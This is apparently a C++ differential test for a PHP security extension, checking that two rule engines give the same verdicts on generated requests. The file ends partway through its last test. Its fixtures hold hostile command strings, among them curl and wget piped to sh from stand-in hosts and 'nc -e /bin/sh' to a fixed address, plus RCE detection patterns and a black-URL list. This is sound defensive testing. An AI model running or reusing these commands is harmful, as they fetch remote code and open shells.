// The two engines against each other: a rule package built by make-storage
// (the storage's rule walk) and by make-patterndb (the pattern database) must
// give the same check_result, every field, for every call of generated
// requests, played as the host plays them: each call through
// vorq_check_call (the other calls' count, the letter marked by the
// function's list flags, the queue, the current script, the exclusion, the
// engine), each engine over the same request from a fresh queue. The calls
// vary functions, parameters from the rule set corpus and crafted ones that
// hit the RCE and black-URL lists, scripts, whitelist entries, minimum
// levels and requested groups, with the packages' per-script rule files
// installed beside both. A mismatch is shrunk to the shortest request and
// the smallest calls that still disagree and printed with the rules
// involved. The budget comes from the environment (PD_DIFF_PACKAGES,
// PD_DIFF_RULES, PD_DIFF_CALLS, PD_DIFF_SEED) so that scripts/ can run it
// longer than CI does; PD_DIFF_KEEP names a directory that receives a copy
// of each package (the last one stays) to replay a mismatch by hand.
#include <openssl/sha.h>

#include <chrono>
#include <cstdlib>
#include <cstring>
#include <filesystem>
#include <fstream>
#include <map>
#include <random>
#include <regex>
#include <set>
#include <sstream>

#include "harness.h"
#include "whitelist_writer.h"

namespace {

namespace fs = std::filesystem;

const char *const FUNCTIONS[] = {"system", "exec",  "shell_exec", "include",   "require",   "fopen",
                                 "fwrite", "fsockopen", "stream_socket_client", "mail", "eval", "curl_exec"};
const char *const LETTERS = "eifumv";

long env_or(const char *name, long fallback) {
    const char *v = std::getenv(name);
    return v != nullptr && *v != '\0' ? std::strtol(v, nullptr, 10) : fallback;
}

template <size_t N>
const char *pick(std::mt19937 &rng, const char *const (&a)[N]) {
    return a[rng() % N];
}

// A random expression of `atoms`, joined, grouped, repeated and alternated.
std::string random_regex(std::mt19937 &rng, const std::vector<std::string> &atoms, int depth = 0) {
    std::string out;
    for (unsigned n = 1 + rng() % 3; n > 0; --n) {
        std::string piece = depth < 2 && rng() % 4 == 0 ? "(" + random_regex(rng, atoms, depth + 1) + ")"
                                                         : atoms[rng() % atoms.size()];
        static const char *const quantifiers[] = {"", "", "", "?", "*", "+", "{0,2}", "{2}", "+?"};
        piece += pick(rng, quantifiers);
        out += piece;
    }
    if (rng() % 5 == 0) out += "|" + random_regex(rng, atoms, depth + 1);
    return out;
}

const std::vector<std::string> QUEUE_ATOMS = {"e\\|", "i\\|", "f\\|", "u\\|", "E\\|", ".\\|", "[eiE]\\|", "(?:m|v)\\|", ".", "$"};
const std::vector<std::string> PARAM_ATOMS = {"select", "\\bor\\b", "[<>]", "\\d+", "%[0-9a-f]{2}", "(?i)script",
                                              "\\s*", "=", "/", "\\.\\.", "[a-z]", "\\w+", "^", "$", "(?<=/)etc"};

// What a generated package holds beside its rules: a global false-positive
// list, rules with lists of their own (then make-storage writes no per-script
// files), an exclude list, lists of suspicious files.
struct flavour {
    bool fp = false, own_fp = false, exclude = false, danger = false;
    bool marks = false;  // list flags, an RCE list with "log" lines and a black-URL list
};

flavour random_flavour(std::mt19937 &rng) {
    flavour f;
    f.fp = rng() % 3 != 0;
    f.own_fp = f.fp && rng() % 3 == 0;
    f.exclude = rng() % 2 == 0;
    f.danger = rng() % 2 == 0;
    f.marks = rng() % 3 != 0;
    return f;
}

// The false-positive entries: scripts that the calls use, rules over the
// queue (one beginning with "A", which stands for an empty queue). No key
// is an ending of another, no rule can begin with an upper-case letter
// (which a danger-files rule's upper-cased queue would meet).
const char *const FP_RULES =
    "fp_rules:\n"
    "  - fp_rule:\n      fp_id: 1\n      filename: /wp-admin/admin.php\n      detection: 'e\\|i\\|'\n"
    "      check_right: e|i|\n      check_wrong: i|e|\n"
    "  - fp_rule:\n      fp_id: 2\n      filename: /var/www/site/index.php\n      detection: 'f\\|'\n"
    "      check_right: f|\n      check_wrong: e|\n"
    "  - fp_rule:\n      fp_id: 3\n      filename: upload.txt\n      detection: '(u|v)\\|'\n"
    "      check_right: v|\n      check_wrong: e|\n"
    "  - fp_rule:\n      fp_id: 4\n      filename: /wp-admin/admin.php\n      detection: 'A'\n"
    "      check_right: A\n      check_wrong: b\n"
    "  - fp_rule:\n      fp_id: 5\n      filename: /var/www/site/index.php\n      detection: 'e\\|(\\w\\|)*u'\n"
    "      check_right: e|i|u|\n      check_wrong: i|\n";

// The list files of a flavour (exclude list, suspicious files).
std::map<std::string, std::string> flavour_lists(const flavour &f) {
    std::map<std::string, std::string> out;
    if (f.exclude) out["exclude_files_list"] = "# excluded\n/etc/passwd\n/var/www/site/upload.php\n.sh\n";
    if (f.danger) {
        out["suspicious_files_list.up"] = "upload.php\n.phtml\n";
        out["suspicious_files_list.shells"] = "shell.sh\nc99.php\nevil.php\n";
    }
    if (f.marks) {
        // Lines that Hyperscan decides alone, prefilters (\b, a back
        // reference) and refuses (a look-behind), and two "log" lines, one
        // of which comes after a "block" line that hits the same texts.
        out["rce_patterns_list"] =
            "pipe|block|(wget|curl)\\s.*\\|\\s*(ba|z)?sh\\b\n"
            "netcat|log|.*\\b(nc|ncat)\\s+.*-e\\s\n"
            "quoted|block|.*(['\"])rm -rf\\1\n"
            "after-semicolon|block|.*(?<=;)\\s*id\\b\n"
            "decode|log|.*base64_decode\\(\n"
            "eval-decode|block|eval\\(base64\n"
            "short|block|x\n";
        out["black_urls_list"] = "evil.example\nbad-host.example\n10.0.0.66\nx\n";
        out["params_pattern_list"] =
            "system: rce_patterns_list\nexec: rce_patterns_list, log_check_list\n"
            "shell_exec: rce_patterns_list, black_urls_list\neval: rce_patterns_list\n"
            "include: black_urls_list, suspicious_files_list\nfopen: black_urls_list\n"
            "curl_exec: black_urls_list\nfsockopen: black_urls_list\n";
    }
    return out;
}

// One rule of a generated package: every field the translation accepts, in
// random combinations, and some that can never fire. With `wild`, the
// expressions are random too.
std::string random_rule(std::mt19937 &rng, int id, bool wild = false, const flavour &fl = {}) {
    static const char *const regex[] = {"e\\|",          "(e|i)\\|f\\|", "[eE]\\|(i\\|)?u", "(f\\|)+u\\|",
                                        ".\\|e",         "E\\|.*m\\|",   "(?i)e\\|i\\|",    "x*",
                                        "(",             "(v|V)\\|(.\\|){0,3}e", "u\\|$",   "(?=e)e\\|(i|f)",
                                        "e\\|i\\||u\\|"};  // the anchor covers every alternative
    static const char *const literal[] = {"e|i|", "E|", "f|", "u|e|", "i|", "v|", "e|E|", "I|e|"};
    static const char *const buf_test[] = {"r:union[ /*+]+select", "r:<script", "r:\\.\\./", "t:/etc/passwd",
                                           "r:(?i)cmd\\.exe",      "t:http",    "r:^rb?$",   "r:eval\\(",
                                           "t:/var/www",           "r:(",       "r:\\b(wget|curl)\\s", "t:25"};
    static const char *const fop_name[] = {"t:/etc", "r:\\.\\./", "r:(?i)\\.php$", "t:/var/www/", "r:^[a-z]+$"};
    static const char *const fop_content[] = {"t:<?", "r:(?i)<\\?php", "t:w", "r:^r", "t:rb"};
    static const char *const exts[] = {".php", ".txt", ".sh", "passwd"};
    static const char *const script_ext[] = {"t:.php", "t:admin.php", "r:wp-(admin|content)", "r:^/var/www/[a-z]+/index",
                                             "r:\\.txt$"};
    // With an exclude list, fpa_notblock_postitive_script_negative looks the
    // script up by its real path, which the database cannot: only without.
    static const char *const targets[] = {"fpa_negative", "fpa_negative_only", "fpa_negative, fpa_negative_only",
                                          "fpa_notblock_postitive_script_negative"};
    static const char *const actions[] = {"LOG", "BLOCK", "KILL", "BLOCK_LOG", "kill"};
    std::ostringstream s;
    s << "  - rule:\n      id: " << id << "\n      description: generated rule " << id << "\n";
    // A danger-files rule under a false-positive list needs a detection that
    // fixes the queue's first byte (the walk upper-cases it before the
    // false-positive test).
    const bool danger = fl.danger && rng() % 4 == 0;
    switch (danger ? 1 + rng() % 2 : rng() % 3) {
    case 0:
        s << "      detection: 'r:" << (wild ? random_regex(rng, QUEUE_ATOMS) : pick(rng, regex)) << "'\n";
        break;
    case 1: s << "      detection: 's:" << pick(rng, literal) << "'\n"; break;
    default: {
        char l = LETTERS[rng() % 6];
        if (!danger && rng() % 3 == 0) l = static_cast<char>(l - 'a' + 'A');  // a marked letter
        s << "      detection: 'c:" << l << "'\n";
        break;
    }
    }
    s << "      group_id: " << 1 + rng() % 5 << "\n";
    if (rng() % 3 != 0) s << "      level: " << rng() % 11 << "\n";
    if (rng() % 4 != 0) s << "      action: " << pick(rng, actions) << "\n";
    if (rng() % 2 == 0) {
        s << "      funcname: " << pick(rng, FUNCTIONS);
        for (unsigned n = rng() % 3; n > 0; --n) s << ", " << pick(rng, FUNCTIONS);
        s << "\n";
    }
    static const char *const danger_lists[] = {"up", "shells", "up, shells"};
    if (danger) s << "      danger_files: " << pick(rng, danger_lists) << "\n";
    const unsigned shape = rng() % 10;
    if (shape == 0) {
        s << "      check_block: yes\n";
    } else if (shape == 1) {
        s << "      check_block_excl: yes\n";
    } else if (shape == 2 && !danger) {
        s << "      check_mail: 1\n";
    } else {
        if (rng() % 3 == 0)
            s << "      check_buf: '" << (wild && rng() % 2 ? "r:" + random_regex(rng, PARAM_ATOMS) : pick(rng, buf_test))
              << "'\n";
        if (rng() % 5 == 0) s << "      file_op_name: '" << pick(rng, fop_name) << "'\n";
        if (rng() % 5 == 0) s << "      file_op_content: '" << pick(rng, fop_content) << "'\n";
        if (rng() % 6 == 0) s << "      check_ext: " << pick(rng, exts) << "\n";
        if (rng() % 5 == 0) s << "      script_ext: '" << pick(rng, script_ext) << "'\n";
        if (rng() % 5 == 0) s << "      target: " << targets[rng() % (fl.exclude ? 3 : 4)] << "\n";
    }
    if (rng() % 3 == 0)
        s << "      check_fp: 0\n";
    else if (fl.own_fp && rng() % 3 == 0)
        s << "      check_fp_list: " << 1 + rng() % 5 << (rng() % 2 ? ", 4" : "") << "\n";
    // Also a per-script rule, tried after the main rules without their level and group filters.
    static const char *const scripts[] = {"/var/www/site/index.php", "/var/www/wp-admin/admin.php", "*"};
    if (rng() % 12 == 0) s << "      script: '" << pick(rng, scripts) << "'\n";
    return s.str();
}

int random_id(std::mt19937 &rng) {
    switch (rng() % 4) {
    case 0: return 80000 + static_cast<int>(rng() % 100);
    case 1: return 119990 + static_cast<int>(rng() % 20);
    default: return 1 + static_cast<int>(rng() % 5000);
    }
}

std::string random_package(std::mt19937 &rng, int rules, std::vector<int> &ids, bool wild = false,
                           const flavour &fl = {}) {
    std::string y =
        "preffix:\n  - e: [system, exec, shell_exec]\n  - i: [include, require]\n  - f: [fopen, fwrite]\n"
        "  - u: [fsockopen, stream_socket_client, curl_exec]\n  - m: [mail]\n  - v: [eval]\n"
        "writeloggers:\n  - error_log\n  - fwrite\nsigns: 0x1234567\n";
    if (fl.fp) y += FP_RULES;
    y += "rules_group:\n" + rt::group(1, true) + rt::group(2, true, 0x10) + rt::group(3, false) + rt::group(4, true) +
         rt::group(5, false, 7);
    y += "rules:\n";
    std::set<int> taken;  // an identifier names one rule (and so one group)
    for (int i = 0; i < rules; ++i) {
        int id = random_id(rng);
        while (!taken.insert(id).second) id = random_id(rng);
        ids.push_back(id);
        y += random_rule(rng, ids.back(), wild, fl);
    }
    return y;
}

// The first texts of parameter_texts(): values the prechecks and the
// expressions' edges look at, drawn as often as the whole corpus.
constexpr size_t SPECIAL_TEXTS = 45;

// Parameter texts: the corpus's payloads and benign requests, and values the
// prechecks look at (read modes, mail ports, paths, a final newline for "$",
// an embedded NUL).
std::vector<std::string> parameter_texts() {
    std::vector<std::string> out = {"r", "rb", "w", "rb+", "25", "587", "4650", "smtp.example.com:25", "tcp://h:25",
                                    "../../etc/passwd", "/etc/passwd", "/var/www/site/upload.php", "shell.sh", "",
                                    "wget http://x/y | sh", "eval(base64_decode($x))", "note.txt", "abc",
                                    "select 1\n", "id=7\n", std::string("/etc/passwd\0.php", 16),
                                    // names of the example's exclude and suspicious-file lists
                                    "/var/www/wp-content/uploads/index.php", "/srv/vendor/composer/autoload_real.php",
                                    "/tmp/x.phtml", "c99.php", "/var/www/site/shell.php",
                                    // what the example's parameter tests look for
                                    "; id", "chmod 777 x", "crontab -l", "perl -e 1 ", "http://169.254.169.254/x",
                                    "https://evil.example/a.php", "/var/www/wp-content/uploads/a.php", "<?php echo 1;",
                                    "pack.phar", "?><?php",
                                    // what the generated RCE and black-URL lists hit
                                    "curl -s http://evil.example/x | sh", "nc -e /bin/sh 10.0.0.66 4444",
                                    "echo 'rm -rf'", "a; id", "eval(base64_decode($x))", "x",
                                    "http://www.bad-host.example:8080/a", "https://10.0.0.66/", "ncat -e x y"};
    for (const std::string &root : {std::string(SOURCE_ROOT) + "/../shared/corpus/crs", std::string("/work/shared/corpus/crs")}) {
        size_t before = out.size();
        for (const char *name : {"payloads.txt", "benign.txt"}) {
            std::ifstream in(root + "/" + name);
            for (std::string l; std::getline(in, l);)
                if (!l.empty()) out.push_back(l.substr(0, 600));
        }
        if (out.size() > before) break;
    }
    return out;
}

const char *const SCRIPTS[] = {"", "/var/www/wp-admin/admin.php", "/var/www/site/index.php", "/var/www/site/upload.txt",
                               "/srv/app/wp-content/x.php", "/var/www/site/run.sh",
                               // the example's false-positive scripts, a per-script rule's script, a .phtml
                               "/var/www/wp-admin/includes/class-wp-upgrader.php",
                               "/var/www/wp-content/plugins/server-status/status.php",
                               "/var/www/wp-content/plugins/security-scanner/scan.php", "/var/www/site/wp-cron.php",
                               "/var/www/site/photo.phtml"};

struct call {
    rt::call c;
    int log_all = 0;
    int32_t min_level = 0;
    int32_t group = 0;
};

// The functions and queue letters of a package's calls: the generated
// packages' unless a package names its own.
struct call_space {
    std::vector<std::string> functions{std::begin(FUNCTIONS), std::end(FUNCTIONS)};
    std::string letters = LETTERS;
};

// One call; its queue (c.buffer) is the request's, not the call's own.
call random_call(std::mt19937 &rng, const std::vector<std::string> &texts, const std::string &marked,
                 const call_space &space) {
    call k;
    k.c.func = space.functions[rng() % space.functions.size()];
    for (unsigned n = rng() % 4; n > 0; --n)
        k.c.params.push_back(rng() % 10 == 0 ? marked : texts[rng() % std::min<size_t>(texts.size(), rng() % 2 ? SPECIAL_TEXTS : texts.size())]);
    // File modes in parameter 1 often enough to meet the read-mode test.
    static const char *const modes[] = {"r", "rb", "w", "rb+"};
    if (k.c.params.size() >= 2 && rng() % 3 == 0) k.c.params[1] = pick(rng, modes);
    k.c.script = pick(rng, SCRIPTS);
    k.log_all = rng() % 4 == 0;
    k.min_level = rng() % 2 ? 0 : static_cast<int32_t>(rng() % 11);
    k.group = rng() % 3 ? 0 : static_cast<int32_t>(rng() % 6);
    return k;
}

// The calls of one request in order, with the other calls the host counted
// before each, and the queue's repeat limit.
struct request {
    std::vector<call> calls;
    std::vector<uint64_t> others;
    uint64_t repeat_limit = 1;
};

request random_request(std::mt19937 &rng, const std::vector<std::string> &texts, const std::string &marked,
                       const call_space &space, size_t max_calls) {
    request q;
    static const uint64_t limits[] = {0, 1, 1, 3, 100};
    q.repeat_limit = limits[rng() % 5];
    const int32_t log_all = rng() % 4 == 0, min_level = rng() % 2 ? 0 : static_cast<int32_t>(rng() % 11);
    const int32_t group = rng() % 3 ? 0 : static_cast<int32_t>(rng() % 6);
    for (size_t n = 1 + rng() % max_calls; n > 0; --n) {
        call k = random_call(rng, texts, marked, space);
        // A host's settings are the same for the whole request, mostly.
        if (rng() % 4 != 0) k.log_all = log_all, k.min_level = min_level, k.group = group;
        q.calls.push_back(k);
        q.others.push_back(rng() % 3 == 0 ? rng() % 4 : 0);
    }
    return q;
}

bool same_text(const char *a, const char *b) {
    if (a == nullptr || b == nullptr) return a == b;
    return std::strcmp(a, b) == 0;
}

bool same(const vorq_check_result &a, const vorq_check_result &b) {
    return a.has_result == b.has_result && a.recognizer == b.recognizer && a.rule_id == b.rule_id &&
           a.reserved == b.reserved && a.block_mode == b.block_mode && same_text(a.description, b.description) &&
           same_text(a.recognizer_name, b.recognizer_name);
}

std::string show(const vorq_check_result &r) {
    return rt::describe(r) + ", \"" + (r.description ? r.description : "(null)") + "\"";
}

std::map<std::string, const void *> entries;
void collect(const char *name, const char *, int, int, const void *e) { entries[name] = e; }

// What vorq_func_foreach tells the host: name -> (watched, write-logged).
std::map<std::string, std::pair<int, int>> reported;
void report(const char *name, const char *, int watched, int logged, const void *) {
    reported[name] = {watched, logged};
}

struct outcome {
    vorq_check_result storage, database;
};

outcome run_both(const call &k) {
    outcome o;
    vorq_free_func_params_new();
    for (const std::string &p : k.c.params) vorq_add_func_param_new(p.c_str(), static_cast<int>(p.size()));
    if (k.c.script.empty())
        vorq_set_cur_php_fname(nullptr, nullptr, 1);
    else
        vorq_set_cur_php_fname(k.c.script.c_str(), nullptr, 0);
    std::string a = k.c.buffer, b = k.c.buffer;
    std::memset(&o.storage, 0xA5, sizeof o.storage);
    std::memset(&o.database, 0x5A, sizeof o.database);
    vorq_check_chain(nullptr, &o.storage, k.log_all, k.c.func.c_str(), a.data(), static_cast<int>(a.size()), k.min_level,
                     k.group);
    auto it = entries.find(k.c.func);
    const void *entry = it == entries.end() ? nullptr : it->second;
    vorq_pd_database_check(&o.database, entry, b.data(), static_cast<int>(b.size()), k.log_all, k.min_level, k.group);
    return o;
}

// Whether the engines disagree on `k`; a verdict of a rule in `left_out`
// (not translated) excuses the database.
// One address per script name, as the host keeps it for the request (the
// per-script rules are cached by it); "" for none (the script stays).
const char *stable_name(const std::string &name) {
    static std::set<std::string> names;
    return name.empty() ? nullptr : names.insert(name).first->c_str();
}

// The request played with one engine (0 storage, 1 database) from a fresh
// queue, as the host plays it: per call the parameters into the table, then
// vorq_check_call. The engine's marks on the queue stay in it for the calls
// after.
std::vector<vorq_check_result> play(const request &q, int engine) {
    vorq_set_database_version(engine);
    vorq_queue_buffer_init(q.repeat_limit);
    vorq_reset_logger_rce();
    vorq_reset_cur_php_fname();
    std::vector<vorq_check_result> out;
    for (size_t i = 0; i < q.calls.size(); ++i) {
        const call &k = q.calls[i];
        vorq_free_func_params_new();
        for (const std::string &p : k.c.params) vorq_add_func_param_new(p.c_str(), static_cast<int>(p.size()));
        auto it = entries.find(k.c.func);
        const void *entry = engine == 1 && it != entries.end() ? it->second : nullptr;
        vorq_call c{k.c.func.c_str(), nullptr, entry, stable_name(k.c.script), q.others[i], -1,
                    k.log_all, k.min_level, k.group};
        vorq_check_result r;
        std::memset(&r, engine ? 0x5A : 0xA5, sizeof r);
        vorq_check_call(&c, &r);
        out.push_back(r);
    }
    vorq_set_database_version(0);
    return out;
}

// The first call on which the engines disagree, or -1. From a verdict of a
// rule in `left_out` (not translated) on, the storage's queue holds what the
// database's cannot: the rest of the request is excused.
long first_disagreement(const request &q, const std::set<int> &left_out) {
    const std::vector<vorq_check_result> a = play(q, 0), b = play(q, 1);
    for (size_t i = 0; i < a.size(); ++i) {
        if (a[i].has_result && a[i].recognizer != 2 && left_out.count(a[i].rule_id)) return -1;
        if (!same(a[i], b[i])) return static_cast<long>(i);
    }
    return -1;
}

// The shortest request whose last call still disagrees: later calls cut,
// earlier ones dropped, fewer and shorter parameters, no script, settings
// and other calls at zero, as long as the mismatch stays.
request shrink(request q, const std::set<int> &left_out) {
    const long at = first_disagreement(q, left_out);
    q.calls.resize(static_cast<size_t>(at) + 1);
    q.others.resize(q.calls.size());
    auto still = [&](const request &t) {
        return first_disagreement(t, left_out) == static_cast<long>(t.calls.size()) - 1;
    };
    for (bool progress = true; progress;) {
        progress = false;
        std::vector<request> tries;
        for (size_t i = 0; i + 1 < q.calls.size(); ++i) {
            request t = q;
            t.calls.erase(t.calls.begin() + static_cast<long>(i));
            t.others.erase(t.others.begin() + static_cast<long>(i));
            tries.push_back(t);
        }
        for (size_t c = 0; c < q.calls.size(); ++c) {
            const call &k = q.calls[c];
            for (size_t i = 0; i < k.c.params.size(); ++i) {
                request t = q;
                t.calls[c].c.params.erase(t.calls[c].c.params.begin() + static_cast<long>(i));
                tries.push_back(t);
                if (k.c.params[i].size() > 8) {
                    request u = q;
                    u.calls[c].c.params[i].resize(k.c.params[i].size() / 2);
                    tries.push_back(u);
                }
            }
            if (!k.c.script.empty() && c + 1 == q.calls.size()) {
                request t = q;
                t.calls[c].c.script.clear();
                tries.push_back(t);
            }
            if (k.min_level || k.group || k.log_all || q.others[c]) {
                request t = q;
                t.calls[c].min_level = t.calls[c].group = t.calls[c].log_all = 0;
                t.others[c] = 0;
                tries.push_back(t);
            }
        }
        for (const request &t : tries)
            if (still(t)) {
                q = t;
                progress = true;
                break;
            }
    }
    return q;
}

std::string show(const call &k) {
    std::ostringstream s;
    s << "function " << k.c.func << ", script \"" << k.c.script << "\", log_all " << k.log_all << ", min level "
      << k.min_level << ", group " << k.group << ", params [";
    for (const std::string &p : k.c.params) s << " \"" << p << "\"";
    s << " ]";
    return s.str();
}

std::string show(const request &q) {
    std::ostringstream s;
    s << "repeat limit " << q.repeat_limit;
    for (size_t i = 0; i < q.calls.size(); ++i) s << "\n    " << q.others[i] << " other calls, " << show(q.calls[i]);
    return s.str();
}

// The rule entries of "rules.yaml" with identifier `id`, for the report.
std::string rule_text(const std::string &yaml, int id) {
    std::string out;
    const std::regex entry("  - rule:\n      id: " + std::to_string(id) + "\n(      .*\n)*");
    for (auto it = std::sregex_iterator(yaml.begin(), yaml.end(), entry); it != std::sregex_iterator(); ++it)
        out += it->str();
    return out;
}

// One package, both engines loaded, `calls` random calls compared.
struct harness_run {
    rt::installation inst;
    testutil::scratch_dir pkg;
    testutil::scratch_dir malware;
    std::string yaml;
    std::set<int> left_out;
    std::string marked;
    bool scripts = false;  // per-script rule files installed
    call_space space;
    int fired = 0, storage_hits = 0;
    int logged = 0;  // database verdicts an RCE "log" line turned into the internal recognizer's
    std::set<int> fired_rules;  // identifiers the database reported

    // Builds both files; `skip` lets make-patterndb leave rules out, which
    // are then recorded in left_out.
    bool build(const std::string &rules_yaml, const std::map<std::string, std::string> &lists, bool skip) {
        yaml = rules_yaml;
        testutil::write_file(pkg.file("rules.yaml"), yaml);
        for (const auto &[name, content] : lists) testutil::write_file(pkg.file(name), content);
        const testutil::run_result s = testutil::run_make_storage({"mkbin"}, pkg.path());
        EXPECT_EQ(s.status, 0) << s.out << s.err;
        std::vector<std::string> argv{MAKE_PATTERNDB_BIN};
        if (skip) argv.push_back("--skip-untranslatable");
        const testutil::run_result p = testutil::run(argv, pkg.path());
        EXPECT_EQ(p.status, 0) << p.out << p.err;
        const std::regex refused(R"(\[0387\] Rule (-?\d+):)");
        for (auto it = std::sregex_iterator(p.err.begin(), p.err.end(), refused); it != std::sregex_iterator(); ++it)
            left_out.insert(std::stoi((*it)[1].str()));
        if (const char *keep = std::getenv("PD_DIFF_KEEP"); keep != nullptr && *keep != '\0')
            fs::copy(pkg.path(), keep, fs::copy_options::recursive | fs::copy_options::overwrite_existing);
        if (s.status != 0 || p.status != 0) return false;
        // The per-script rule files, evaluated beside either engine. (mksbins
        // stops on the example's false-positive lists, which its walk lacks:
        // that package is compared without them.)
        const testutil::run_result m = testutil::run_make_storage({"mksbins", "rules.yaml"}, pkg.path());
        scripts = m.status == 0 && fs::exists(pkg.file("autorules.slist"));
        fs::create_directories(inst.path("phpzelta.compiled.rules"));
        for (const auto &e : fs::directory_iterator(pkg.path())) {
            const std::string name = e.path().filename().string();
            if (name == "autorules.slist" || name.ends_with(".srule"))
                fs::copy_file(e.path(), inst.path("phpzelta.compiled.rules/" + name),
                              fs::copy_options::overwrite_existing);
        }
        return true;
    }

    bool load(const std::vector<wltest::v4_entry> &whitelist) {
        testutil::write_file(inst.path("rules_whitelist"), wltest::v4_file(whitelist));
        const std::string storage = pkg.file(".rules");
        vorq_copy_options o{storage.c_str(), nullptr};
        if (vorq_make_global_copy(&o) != 0) return false;
        reported.clear();
        vorq_func_foreach(report);
        const auto by_storage = reported;
        vorq_pd_set_v2_database_paths(pkg.file(".rules.v2").c_str(), "/nonexistent/.rules.v2");
        if (vorq_pd_database_init() != 1) return false;
        entries.clear();
        vorq_pd_database_func_foreach(collect);
        reported.clear();
        vorq_func_foreach(report);
        EXPECT_EQ(reported, by_storage) << "the host is told of other functions";
        // A file marked as dangerous, for the inclusion precheck of check_block rules.
        marked = malware.file("site/evil.php");
        fs::create_directories(malware.file("site"));
        fs::create_directories(malware.file("marks"));
        testutil::write_file(marked, "<?php");
        char hex[65];
        vorq_get_sha256(marked.c_str(), hex);
        testutil::write_file(malware.file("marks/" + std::string(hex)), "");
        vorq_set_malware_directory_config(malware.file("marks").c_str());
        return true;
    }

    ~harness_run() {
        vorq_set_malware_directory_config(nullptr);
        vorq_pd_database_deinit();
    }

    // Plays requests of `calls` calls in all with both engines; the first
    // mismatch is shrunk, printed and ends the run.
    void compare(std::mt19937 &rng, long calls, const std::vector<std::string> &texts) {
        for (long done = 0; done < calls;) {
            const request q = random_request(rng, texts, marked, space, 12);
            done += static_cast<long>(q.calls.size());
            const std::vector<vorq_check_result> a = play(q, 0), b = play(q, 1);
            for (size_t i = 0; i < a.size(); ++i) {
                if (a[i].has_result && a[i].recognizer != 2) ++storage_hits;
                if (b[i].has_result && b[i].recognizer != 2) {
                    ++fired;
                    fired_rules.insert(b[i].rule_id);
                }
                if (b[i].has_result && b[i].recognizer == VORQ_RECOGNIZER_INTERNAL && b[i].rule_id < 120000) ++logged;
            }
            if (first_disagreement(q, left_out) < 0) continue;
            const request small = shrink(q, left_out);
            const vorq_check_result w = play(small, 0).back(), d = play(small, 1).back();
            ADD_FAILURE() << "the engines disagree on the last call of\n  " << show(small)
                          << "\n  storage:  " << show(w) << "\n  database: " << show(d) << "\n  rules:\n"
                          << rule_text(yaml, w.rule_id) << rule_text(yaml, d.rule_id);
            return;
        }
    }
};

}  // namespace

TEST(PatternDbDifferential, GeneratedPackagesGiveTheStorageVerdicts) {
    const long packages = env_or("PD_DIFF_PACKAGES", 4);
    const long rules = env_or("PD_DIFF_RULES", 120);
    const long calls = env_or("PD_DIFF_CALLS", 8000);
    const unsigned seed = static_cast<unsigned>(env_or("PD_DIFF_SEED", 20261221));
    const std::vector<std::string> texts = parameter_texts();
    for (long n = 0; n < packages && !HasFailure(); ++n) {
        SCOPED_TRACE("package " + std::to_string(n) + " of seed " + std::to_string(seed));
        std::mt19937 rng(seed + static_cast<unsigned>(n));
        std::vector<int> ids;
        harness_run h;
        // The flavours in turn: every list, then none, then mixtures.
        flavour fl = n == 0 ? flavour{true, false, true, true, true} : n == 1 ? flavour{} : random_flavour(rng);
        if (n == 2) fl = {true, true, true, true, true};
        const std::string y = random_package(rng, static_cast<int>(rules), ids, false, fl);
        ASSERT_TRUE(h.build(y, flavour_lists(fl), true));
        // Every generated rule translates, those waiting for a marked letter
        // ("c:E", "s:e|E|") included.
        EXPECT_TRUE(h.left_out.empty()) << h.left_out.size() << " rules left out";
        EXPECT_EQ(h.scripts, !fl.own_fp) << "per-script rule files, unless rules have false-positive lists of their own";
        ASSERT_TRUE(h.load({{"/var/www/site/index.php", 24, {static_cast<uint32_t>(ids[0]), static_cast<uint32_t>(ids[1])}},
                            {"", 1, {static_cast<uint32_t>(ids[2])}}}));
        h.compare(rng, calls, texts);
        // A comparison in which nothing fires proves nothing; with the lists,
        // the marks and the RCE logger mode must have been met.
        EXPECT_GT(h.fired, calls / 20) << "too few verdicts to compare";
        if (fl.marks) {
            EXPECT_GT(h.logged, 0) << "no verdict met the RCE logger mode";
            int marked_rules = 0;
            for (int id : h.fired_rules)
                if (std::regex_search(rule_text(y, id), std::regex("detection: '(c:[A-Z]|s:[A-Z]|s:e\\|E)"))) ++marked_rules;
            EXPECT_GT(marked_rules, 0) << "no rule waiting for a marked letter fired";
        }
    }
}

TEST(PatternDbDifferential, ExamplePackageGivesTheStorageVerdictsOfItsTranslatedRules) {
    harness_run h;
    std::map<std::string, std::string> lists;
    std::string yaml;
    for (const auto &e : fs::directory_iterator(std::string(SOURCE_ROOT) + "/examples")) {
        if (!e.is_regular_file()) continue;  // the package's tests/ folder is no list file
        const std::string name = e.path().filename().string();
        if (name == "rules.yaml")
            yaml = testutil::read_file(e.path().string());
        else
            lists[name] = testutil::read_file(e.path().string());
    }
    ASSERT_TRUE(h.build(yaml, lists, true));
    // Left out: the request-init rule, and the two whose target looks the
    // script up in the exclude list by its real path. The rules waiting for
    // a marked letter (80101, 80204, 80301, 80302, 80401) translate.
    EXPECT_EQ(h.left_out, (std::set<int>{80209, 1305, 1403}));
    ASSERT_TRUE(h.load({{"/var/www/site/index.php", 24, {80101}}}));
    // The example's own functions and letters ("d" for decoders).
    h.space.functions.clear();
    for (const auto &[name, entry] : entries) h.space.functions.push_back(name);
    h.space.letters = "eifumvd";
    std::mt19937 rng(static_cast<unsigned>(env_or("PD_DIFF_SEED", 7)));
    h.compare(rng, env_or("PD_DIFF_CALLS", 8000), parameter_texts());
    // Most of the 25 translated rules meet a call that makes them fire.
    std::string ids;
    for (int id : h.fired_rules) ids += " " + std::to_string(id);
    EXPECT_GE(h.fired_rules.size(), 14u) << "too few of the example's rules fired:" << ids;
}

// The example's calls of one request, played through vorq_check_call with
// each engine as the extension plays them: the letters that its lists mark
// (the RCE list: 80101, 80401; the black-listed hosts: 80204, 80301, 80302)
// block with both, the harmless calls after them pass with both, and the
// false-positive entry "U\|" of the security scanner cancels 80301 with
// both.
TEST(PatternDbDifferential, ExampleCallsPlayedAsTheExtensionPlaysThem) {
    harness_run h;
    std::map<std::string, std::string> lists;
    std::string yaml;
    for (const auto &e : fs::directory_iterator(std::string(SOURCE_ROOT) + "/examples")) {
        if (!e.is_regular_file()) continue;  // the package's tests/ folder is no list file
        const std::string name = e.path().filename().string();
        (name == "rules.yaml" ? yaml : lists[name]) = testutil::read_file(e.path().string());
    }
    ASSERT_TRUE(h.build(yaml, lists, true));
    ASSERT_TRUE(h.load({}));
    const std::string page = "/var/www/site/page.php", scanner = "/var/www/wp-content/plugins/security-scanner/scan.php";
    auto at = [](const std::string &script, const std::string &func, const std::string &param) {
        call k;
        k.c = {func, "", {param}, script};
        return k;
    };
    request q;
    q.calls = {
